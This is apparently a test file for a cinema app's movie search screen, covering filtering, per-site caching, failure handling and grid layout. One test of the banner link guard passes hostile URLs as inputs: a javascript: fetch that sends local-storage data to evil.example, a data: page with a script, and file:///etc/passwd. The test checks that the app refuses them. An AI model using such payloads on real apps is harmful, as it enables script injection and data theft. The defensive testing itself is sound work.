/*
 * Runs the search screen inside the rendered app, against a reference backend or a stub, and
 * checks both what the customer sees and what lands in the movie-list cache. The usual path is to
 * reset the stores, start a server, open the screen, wait for the grid, then act and compare
 * titles. Where timing matters, `gate()` holds a reply back: the test arms `nextRequest`, triggers
 * the request, waits for it to arrive, checks the state in between, and only then opens the gate.
 */
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import * as Linking from 'expo-linking';
import { StyleSheet } from 'react-native';

import { withNoServer, startBackend, startStub, type StubReply } from '../../../test/backend';
import { gate, seedCache } from '../../../test/catalogue_fixtures';
import { freshStores, renderApp, stackNames } from '../../../test/render';
import { serversPerTest, CUSTOMER_SESSION as SESSION } from '../../../test/screen_helpers';
import { MSG_CHECK_CONNECTION, MSG_RETRY_CONNECTION, MSG_SESSION_EXPIRED } from '../../api/outcome';
import { navigationRef } from '../../routes';
import { BoxNames, Boxes } from '../../storage/boxes';
import { PrefKeys } from '../../storage/preferences';
import { placeholder } from '../placeholders';
import { SEARCH_HINT } from './logic';
import { DEFAULT_BANNER_URL } from '../../constants';

/** Pages the search screen leads to, as stand-ins that only name themselves. */
const STAND_INS = {
  Login: placeholder('Login'),
  MovieDetailsScreen: placeholder('MovieDetailsScreen'),
};

/** A catalogue reply whose film titles say where it came from. */
function catalogue(titles: string[], cinema = '') {
  // Ids start at 1 and slugs are the lower-case titles with dashes, so 'Fresh One' becomes
  // 'fresh-one'; tile keys and navigation parameters are built from these. The banner's poster is
  // empty, so the screen falls back to the default image unless a test sets one.
  return {
    status: true,
    message: 'Movies fetched',
    data: {
      banner: { id: 1, title: 'Offer', summary: 'https://velora.example/offer', poster: '' },
      nowShowing: titles.map((title, i) => ({
        id: i + 1,
        title,
        slug: title.toLowerCase().replace(/ /g, '-'),
        cinema,
      })),
      comingSoon: [],
      slider: [],
      imaxFeatures: [],
    },
  };
}

/** Waits for a request to reach the server while the screen goes on rendering. */
const arrival = <T,>(request: Promise<T>) => act(() => request);

const openSearch = () => renderApp({ initial: 'SearchScreen', overrides: STAND_INS });

/** The titles of the tiles in the grid, top to bottom as mounted. */
const gridTitles = () =>
  within(screen.getByTestId('search-grid'))
    .queryAllByTestId('tile-title')
    .map((title) => title.props.children as string);

/**
 * A query rather than a get, so that a missing loader gives null and its absence can be asserted
 * too.
 */
const loader = () => screen.queryByLabelText('Loading');
const type = (text: string) => fireEvent.changeText(screen.getByLabelText(SEARCH_HINT), text);
const filterButton = (label: string) => screen.getByRole('button', { name: label });

const servers = serversPerTest();

// The mock is shared by the whole file, and the banner tests count its calls. Earlier calls would
// spoil both the "once" and the "not at all" checks.
beforeEach(() => (Linking.openURL as jest.Mock).mockClear());

describe('against the reference backend', () => {
  // Compared in order with the mounted tiles, so tests that expect the full list also need all
  // eight to fit in the mounted window.
  const DEMO_NOW_SHOWING = [
    'Lanterns over Lamu',
    'Orbit of Ashes',
    'The Baobab Protocol',
    'Matatu Kings',
    'Tidewatch',
    'Midnight at Kilifi',
    'Ironwood Sky',
    'Glass Savanna',
  ];

  beforeEach(async () => {
    await freshStores(SESSION);
    servers.backend = await startBackend();
  });

  it.each([
    ['a word in capitals', 'LAMU', ['Lanterns over Lamu']],
    ['mixed case', 'oRbIt', ['Orbit of Ashes']],
    ['letters inside words, in order', 'AT', ['Matatu Kings', 'Tidewatch', 'Midnight at Kilifi']],
    ['no trimming of a trailing blank', 'sky ', []],
    ['an empty field', '', DEMO_NOW_SHOWING],
  ])('filters the films by title: %s', async (_case, text, expected) => {
    openSearch();
    // The films must be on screen before typing; otherwise the case that expects no titles could
    // pass on a grid that is still empty.
    await waitFor(() => expect(gridTitles()).toEqual(DEMO_NOW_SHOWING));

    type(text);
    // No waiting here: the text filters the catalogue already held, so the result is there right
    // after the change.
    expect(gridTitles()).toEqual(expected);

    // Clearing the field brings every film back: a search always starts from the full list.
    type('');
    expect(gridTitles()).toEqual(DEMO_NOW_SHOWING);
  });

  it('tells when nothing matches', async () => {
    openSearch();
    await waitFor(() => expect(gridTitles()).toHaveLength(DEMO_NOW_SHOWING.length));
    type('zzz');
    // An empty result shows a message, so the customer can tell it from a page that is still
    // loading.
    expect(screen.getByText('No films match your search')).toBeTruthy();
  });

  it('switches between all sites and one site, caching each under its own key', async () => {
    openSearch();
    await waitFor(() => expect(gridTitles()).toEqual(DEMO_NOW_SHOWING));
    expect(filterButton('All')).toBeSelected();
    const box = await Boxes.open(BoxNames.movieList);
    // The unfiltered list lands under 'movies', the key for a null cinema code.
    expect(box.get('movies')).toMatchObject({ status: true });

    fireEvent.press(filterButton('Lakeside'));
    // The button is marked at once, before the site's reply has arrived.
    expect(filterButton('Lakeside')).toBeSelected();
    expect(filterButton('All')).not.toBeSelected();
    // Waits for the cache entry, not for titles: the site's list can share titles with the full
    // one, so the grid alone would not show that the reply has come.
    await waitFor(() => expect(box.get('movie CINE_LAKESIDE')).toBeDefined());
    // The site's own films: each one books at Lakeside.
    const cached = box.get('movie CINE_LAKESIDE') as ReturnType<typeof catalogue>;
    expect(cached.data.nowShowing.every((f) => f.cinema === 'CINE_LAKESIDE')).toBe(true);
    fireEvent.press(screen.getByRole('button', { name: 'Orbit of Ashes' }));
    await waitFor(() => expect(navigationRef.getCurrentRoute()?.name).toBe('MovieDetailsScreen'));
    // The film's own cinema code travels with the slug, so the details page opens for the chosen
    // site.
    expect(navigationRef.getCurrentRoute()?.params).toEqual({
      slug: 'orbit-of-ashes',
      cinema: 'CINE_LAKESIDE',
    });

    // Going back changes navigation state outside any rendered event, so it is wrapped in `act` to
    // let the screen update.
    act(() => navigationRef.goBack());
    await waitFor(() => expect(navigationRef.getCurrentRoute()?.name).toBe('SearchScreen'));
    fireEvent.press(filterButton('All'));
    // The all-sites list again, whose films leave the cinema to the details page.
    fireEvent.press(await screen.findByRole('button', { name: 'Orbit of Ashes' }));
    await waitFor(() => expect(navigationRef.getCurrentRoute()?.name).toBe('MovieDetailsScreen'));
    // The same film from the full list carries an empty cinema. Had the Lakeside films stayed on
    // screen after the switch, this would still be 'CINE_LAKESIDE'.
    expect(navigationRef.getCurrentRoute()?.params).toEqual({ slug: 'orbit-of-ashes', cinema: '' });
  });

  it('keeps the typed search applied when the filter changes', async () => {
    openSearch();
    await waitFor(() => expect(gridTitles()).toEqual(DEMO_NOW_SHOWING));
    const box = await Boxes.open(BoxNames.movieList);
    // Typed before the switch, so the text has to be applied to a catalogue that was not yet
    // loaded when it was entered.
    type('orbit');
    fireEvent.press(filterButton('Hillcrest'));
    await waitFor(() => expect(box.get('movie CINE_HILLCREST')).toBeDefined());
    expect(gridTitles()).toEqual(['Orbit of Ashes']);
    // The field must keep its text as well, or it would disagree with the filtered grid.
    expect(screen.getByLabelText(SEARCH_HINT).props.value).toBe('orbit');
  });

  it("shows the catalogue's banner, opens its link, and the default banner for a result", async () => {
    openSearch();
    await waitFor(() => expect(gridTitles()).toHaveLength(DEMO_NOW_SHOWING.length));
    const box = await Boxes.open(BoxNames.movieList);
    // The expected poster and link are read from the cached reply, so the test does not depend on
    // the backend's exact banner.
    const banner = (box.get('movies') as { data: { banner: { poster: string; summary: string } } })
      .data.banner;
    expect(screen.getByTestId('search-banner-image').props.source[0].uri).toBe(banner.poster);

    fireEvent.press(screen.getByRole('link', { name: 'Banner' }));
    // The press handler does not wait for the opener's promise, so the call may come after the
    // press returns.
    await waitFor(() => expect(Linking.openURL).toHaveBeenCalledWith(banner.summary));

    type('lamu');
    // A result shows our default banner, bundled with the app, not a stand-in.
    expect(DEFAULT_BANNER_URL).not.toBe(banner.poster);
    // A search result has no banner of its own, so `searchBanner` returns the default image and a
    // null link. The role changes from link to image with it.
    expect(screen.getByTestId('search-banner-image').props.source[0].uri).toBe(DEFAULT_BANNER_URL);
    fireEvent.press(screen.getByRole('image', { name: 'Banner' }));
    // The one call is from the earlier press on the link; pressing the plain picture adds none.
    expect(Linking.openURL).toHaveBeenCalledTimes(1);
  });
});

describe('a banner link from the backend', () => {
  beforeEach(async () => {
    await freshStores(SESSION);
  });

  // The flag says whether the press should reach `Linking.openURL`. Of the four addresses only the
  // https one should.
  it.each([
    ['a script', 'javascript:fetch("//evil.example/?t="+localStorage.length)', false],
    ['a data page', 'data:text/html,<script>alert(1)</script>', false],
    ['a file', 'file:///etc/passwd', false],
    ['a web page', 'https://velora.example/offer', true],
  ])('opens %s only if it is a web address', async (_what, summary, opens) => {
    const body = catalogue(['Only Film']);
    // The poster must be filled in here: with an empty one `searchBanner` drops the link too, and
    // there would be no link to press.
    body.data.banner = { ...body.data.banner, summary, poster: 'https://velora.example/b.png' };
    servers.stub = await startStub({ 'list-movies': { body } });
    openSearch();
    await waitFor(() => expect(gridTitles()).toEqual(['Only Film']));
    // Cleared after the screen is up, so that only calls caused by the press below are counted.
    (Linking.canOpenURL as jest.Mock).mockClear();
    fireEvent.press(screen.getByRole('link', { name: 'Banner' }));
    if (opens) {
      await waitFor(() => expect(Linking.openURL).toHaveBeenCalledWith(summary));
    } else {
      // The guard answers before asking the system; nothing is opened.
      await act(async () => {});
      expect(Linking.canOpenURL).not.toHaveBeenCalled();
      expect(Linking.openURL).not.toHaveBeenCalled();
    }
  });
});

describe('cache first', () => {
  beforeEach(async () => {
    await freshStores(SESSION);
  });

  it('shows the cached films before the reply, then the fresh ones, caching the body', async () => {
    const cachedBody = catalogue(['Cached One', 'Cached Two']);
    const box = await seedCache({ movies: cachedBody });
    const fresh = catalogue(['Fresh One']);
    const reply = gate();
    servers.stub = await startStub({ 'list-movies': reply.reply({ body: fresh }) });
    // Armed before the screen opens, so the request cannot slip by before anyone listens for it.
    const asked = servers.stub.nextRequest('list-movies');

    openSearch();
    expect(await screen.findByRole('button', { name: 'Cached One' })).toBeTruthy();
    await arrival(asked); // the request is out and unanswered while the cached films are on screen
    expect(gridTitles()).toEqual(['Cached One', 'Cached Two']);
    // Cached films replace the loader even though a request is still running.
    expect(loader()).toBeNull();

    reply.open();
    await waitFor(() => expect(gridTitles()).toEqual(['Fresh One']));
    // The cache holds the reply body as received, including fields the grid does not use.
    expect(box.get('movies')).toEqual(fresh);
  });

  it('shows the loader until the reply when nothing is cached', async () => {
    const reply = gate();
    servers.stub = await startStub({
      'list-movies': reply.reply({ body: catalogue(['Fresh One']) }),
    });
    const asked = servers.stub.nextRequest('list-movies');

    openSearch();
    await arrival(asked);
    await waitFor(() => expect(loader()).not.toBeNull());
    // The grid is absent, not just empty, so "no films match" cannot show while the first reply is
    // still awaited.
    expect(screen.queryByTestId('search-grid')).toBeNull();

    reply.open();
    await waitFor(() => expect(gridTitles()).toEqual(['Fresh One']));
    expect(loader()).toBeNull();
  });

  it('asks one site with its code, shows the loader for an uncached site and a cached one at once', async () => {
    // Only Meridian is seeded. Lakeside therefore has to go through the loader, while Meridian can
    // show films without a reply.
    await seedCache({ 'movie CINE_MERIDIAN': catalogue(['Meridian Cached'], 'CINE_MERIDIAN') });
    const lakeside = gate();
    servers.stub = await startStub({
      'list-movies': { body: catalogue(['All One']) },
      'movies-by-location': (req) => {
        const code = (req.body as { cinema: string }).cinema;
        // Lakeside waits for its gate. Any other site gets a reply delayed by a minute, far beyond
        // the test's waits, so Meridian's films can only come from the cache.
        return code === 'CINE_LAKESIDE'
          ? lakeside.reply({ body: catalogue(['Lakeside One'], code) })()
          : { delayMs: 60_000, body: catalogue(['never'], code) };
      },
    });
    openSearch();
    await waitFor(() => expect(gridTitles()).toEqual(['All One']));

    const asked = servers.stub.nextRequest('movies-by-location');
    fireEvent.press(filterButton('Lakeside'));
    const request = await arrival(asked);
    expect(request.method).toBe('POST');
    // The site is sent in the POST body as its cinema code, not as the button's label. The next
    // check shows that no authorization header goes along, although a customer session is stored.
    expect(request.body).toEqual({ cinema: 'CINE_LAKESIDE' });
    expect(request.headers.authorization).toBeUndefined();
    await waitFor(() => expect(loader()).not.toBeNull());

    lakeside.open();
    await waitFor(() => expect(gridTitles()).toEqual(['Lakeside One']));
    const box = await Boxes.open(BoxNames.movieList);
    // Stored under the site's own key, so 'movies' is not overwritten by one site's list.
    expect(box.get('movie CINE_LAKESIDE')).toEqual(catalogue(['Lakeside One'], 'CINE_LAKESIDE'));

    // Meridian is cached: its films show while its own request is still out.
    fireEvent.press(filterButton('Meridian'));
    await waitFor(() => expect(gridTitles()).toEqual(['Meridian Cached']));
    // The cached site clears the loader at once, although Meridian's reply is a minute away.
    expect(loader()).toBeNull();
  });

  it('only caches a reply for a filter the customer has already left', async () => {
    await seedCache({ movies: catalogue(['All Cached']) });
    const all = gate();
    servers.stub = await startStub({
      'list-movies': all.reply({ body: catalogue(['All Fresh']) }),
      'movies-by-location': { body: catalogue(['Crossway One'], 'CINE_CROSSWAY') },
    });
    const askedAll = servers.stub.nextRequest('list-movies');
    openSearch();
    await screen.findByRole('button', { name: 'All Cached' });
    // The request for all sites must be out before the filter changes; otherwise there would be no
    // late reply to test.
    await arrival(askedAll);

    fireEvent.press(filterButton('Crossway'));
    await waitFor(() => expect(gridTitles()).toEqual(['Crossway One']));
    // Opened only after Crossway is on screen, so the reply belongs to a filter that is no longer
    // chosen.
    all.open();
    const box = await Boxes.open(BoxNames.movieList);
    // The cache entry proves that the late reply was handled. Only after that does an unchanged
    // grid show that the reply was kept off the screen.
    await waitFor(() => expect(box.get('movies')).toEqual(catalogue(['All Fresh'])));
    expect(gridTitles()).toEqual(['Crossway One']);
  });
});

describe('failures', () => {
  beforeEach(async () => {
    await freshStores(SESSION);
  });

  // Each row gives the reply and the text expected for it. A 201 counts as a failure here despite
  // being in the 2xx range, and its message is not shown, while the message of a 500 is.
  it.each<[string, StubReply, string]>([
    [
      'a rejected reply shows the fixed text, not its message',
      { status: 201, body: { message: 'Created' } },
      MSG_CHECK_CONNECTION,
    ],
    [
      'a 500 with a message shows it',
      { status: 500, body: { message: 'Catalogue is down' } },
      'Catalogue is down',
    ],
    ['a 500 without a message', { status: 500, body: {} }, MSG_CHECK_CONNECTION],
    ['a receive time-out', { delayMs: 5_000, body: catalogue(['late']) }, MSG_RETRY_CONNECTION],
  ])('with nothing cached, %s and keeps the loader', async (_case, reply, text) => {
    // The client gives up after 300 ms, so the reply delayed by 5,000 ms ends as a time-out
    // without slowing the test.
    servers.stub = await startStub({ 'list-movies': reply }, { timeoutMs: 300 });
    openSearch();
    expect(await screen.findByText(text)).toBeTruthy();
    expect(loader()).not.toBeNull();
    const box = await Boxes.open(BoxNames.movieList);
    // A failed reply must not be cached, or the next visit would start from an unusable entry.
    expect(box.get('movies')).toBeUndefined();
  });

  it('after a failure with nothing cached, "Retry" under the loader asks again', async () => {
    // Counts requests so that the first fails and later ones succeed.
    let calls = 0;
    servers.stub = await startStub({
      'list-movies': () =>
        ++calls === 1 ? { status: 500, body: {} } : { body: catalogue(['Back One']) },
    });
    openSearch();
    expect(await screen.findByText(MSG_CHECK_CONNECTION)).toBeTruthy();
    fireEvent.press(await screen.findByRole('button', { name: 'Retry' }));
    await waitFor(() => expect(gridTitles()).toEqual(['Back One']));
    // Exactly two: the first attempt and the one from the button. The screen does not repeat the
    // request by itself.
    expect(calls).toBe(2);
    expect(loader()).toBeNull();
  });

  it('with no server at all, shows the connection text and keeps the loader', async () => {
    // The checks stay inside the callback, because the missing server is arranged only around it.
    await withNoServer(async () => {
      openSearch();
      expect(await screen.findByText(MSG_CHECK_CONNECTION)).toBeTruthy();
      expect(loader()).not.toBeNull();
    });
  });

  it('keeps the cached films on screen when the refresh fails', async () => {
    await seedCache({ movies: catalogue(['Cached One']) });
    servers.stub = await startStub({ 'list-movies': { status: 500, body: { message: 'Down' } } });
    openSearch();
    // The message shows that the failure has been handled; checking the titles before it would
    // only prove that the cache was read.
    expect(await screen.findByText('Down')).toBeTruthy();
    expect(gridTitles()).toEqual(['Cached One']);
  });

  it('ends the session on a 401: message, preferences wiped, only the login screen left', async () => {
    // The stores are set up again with a site preference added, so the wipe can be seen to cover
    // more than the token.
    const prefs = await freshStores({ ...SESSION, [PrefKeys.selectSite]: 'true' });
    const cached = catalogue(['Cached One']);
    const box = await seedCache({ movies: cached });
    servers.stub = await startStub({
      'list-movies': { status: 401, body: { message: 'Unauthenticated.' } },
    });
    openSearch();

    expect(await screen.findByText(MSG_SESSION_EXPIRED)).toBeTruthy();
    // The whole stack is compared, not just the current route: with the search screen still
    // underneath, the customer could go back to it after the session ended.
    await waitFor(() => expect(stackNames()).toEqual(['Login']));
    expect(prefs.containsKey(PrefKeys.jwtToken)).toBe(false);
    expect(prefs.containsKey(PrefKeys.selectSite)).toBe(false);
    // The wipe is of the session only; the cached catalogue stays.
    expect(box.get('movies')).toEqual(cached);
  });
});

describe('grid', () => {
  beforeEach(async () => {
    await freshStores(SESSION);
  });

  it('mounts only the tiles near the visible part of a long list', async () => {
    // Sixty films make about thirty rows, far more than fit near one screen.
    const titles = Array.from({ length: 60 }, (_, i) => `Film ${i + 1}`);
    servers.stub = await startStub({ 'list-movies': { body: catalogue(titles) } });
    openSearch();
    await screen.findByRole('button', { name: 'Film 1' });
    const first = gridTitles();
    // The limit is loose on purpose of the check: it allows for tiles mounted beyond the visible
    // part, yet fails if the whole list is mounted.
    expect(first.length).toBeLessThan(30);
    expect(first).not.toContain('Film 60');

    // Scroll to the end of the grid.
    const gridHeight = StyleSheet.flatten(screen.getByTestId('search-grid').props.style).height;
    // No real scrolling happens in the test, so the event supplies the numbers. With a viewport of
    // 700, an offset of height - 700 puts the visible part at the end of the grid.
    fireEvent.scroll(screen.getByTestId('search-scroll'), {
      nativeEvent: {
        contentOffset: { x: 0, y: Number(gridHeight) - 700 },
        layoutMeasurement: { width: 390, height: 700 },
        contentSize: { width: 390, height: Number(gridHeight) },
      },
    });
    const last = gridTitles();
    expect(last).toContain('Film 60');
    // Tiles far above the window are unmounted again, so the number of mounted tiles does not grow
    // while scrolling.
    expect(last).not.toContain('Film 1');
  });

  it('places the tiles in two columns, each under the shorter one', async () => {
    servers.stub = await startStub({ 'list-movies': { body: catalogue(['A', 'B', 'C', 'D']) } });
    openSearch();
    // 'D' is the last film; once it is mounted, the four tiles can be found and measured.
    await screen.findByRole('button', { name: 'D' });
    // Tiles are keyed by id, slug and title.
    const tile = (id: number, title: string) =>
      screen.getByTestId(`search-tile-${id}:${title.toLowerCase()}:${title}`);
    // Fires the layout event a device would send, which makes the grid replace the estimated
    // height with this one and place the tiles again.
    const measure = (id: number, title: string, height: number) =>
      fireEvent(tile(id, title), 'layout', {
        nativeEvent: { layout: { x: 0, y: 0, width: 180, height } },
      });
    // A tall first tile: the next two go under the right column's shorter stack.
    measure(1, 'A', 900);
    measure(2, 'B', 300);
    measure(3, 'C', 300);
    measure(4, 'D', 300);
    // Reads the position from the tile's style. It is called only after the four heights are in,
    // since each measurement can move later tiles.
    const slot = (id: number, title: string) => {
      const style = StyleSheet.flatten(tile(id, title).props.style);
      return { left: style.left as number, top: style.top as number };
    };
    const slotA = slot(1, 'A');
    const slotB = slot(2, 'B');
    expect(slotB.left).toBeGreaterThan(slotA.left);
    expect(slotB.top).toBe(0);
    // With the gap of 12 the left column continues at 900 + 12 = 912 and the right one at 300 + 12
    // = 312, so C goes right. The right column then continues at 624, still less than 912, so D
    // follows it there.
    expect(slot(3, 'C')).toEqual({ left: slotB.left, top: 312 });
    expect(slot(4, 'D')).toEqual({ left: slotB.left, top: 624 });
  });
});
